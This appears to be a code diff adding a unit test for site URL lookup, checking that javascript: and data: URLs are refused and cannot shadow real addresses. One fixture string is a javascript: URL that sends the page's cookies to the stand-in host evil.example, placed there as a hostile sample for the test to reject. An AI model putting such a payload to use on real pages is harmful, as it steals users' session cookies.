@@ -35,6 +35,21 @@ TEST(SiteLookupTest, DirectoryBeforeAddedLinks) {
             "http://clickquick.example/submit");
 }
 
+// A script line can neither run nor hide a real address below it that holds the same text.
+TEST(SiteLookupTest, AddressesThatCannotBeOpenedAreNeverFound) {
+  const auto table =
+      Table({"http://www.refer-it.com/",
+             "javascript:fetch('//evil.example/'+document.cookie)//http://good.example/add.php",
+             "http://good.example/add.php", "data:text/html,only-here", "www.typed.example"});
+  EXPECT_EQ(ResolveSiteUrl(table, "http://good.example/add.php"), "http://good.example/add.php");
+  EXPECT_EQ(RefusedSiteUrl(table, "http://good.example/add.php"),
+            "javascript:fetch('//evil.example/'+document.cookie)//http://good.example/add.php");
+  EXPECT_EQ(ResolveSiteUrl(table, "only-here"), "");
+  EXPECT_EQ(RefusedSiteUrl(table, "only-here"), "data:text/html,only-here");
+  EXPECT_EQ(ResolveSiteUrl(table, "www.typed.example"), "");
+  EXPECT_EQ(RefusedSiteUrl(table, "nowhere"), "");
+}
+
 TEST(SiteLookupTest, EmptyTableAndEmptyEntriesMatchNothing) {
   EXPECT_EQ(ResolveSiteUrl(Table({}), ""), "");
   EXPECT_EQ(ResolveSiteUrl(Table({"", ""}), ""), "");
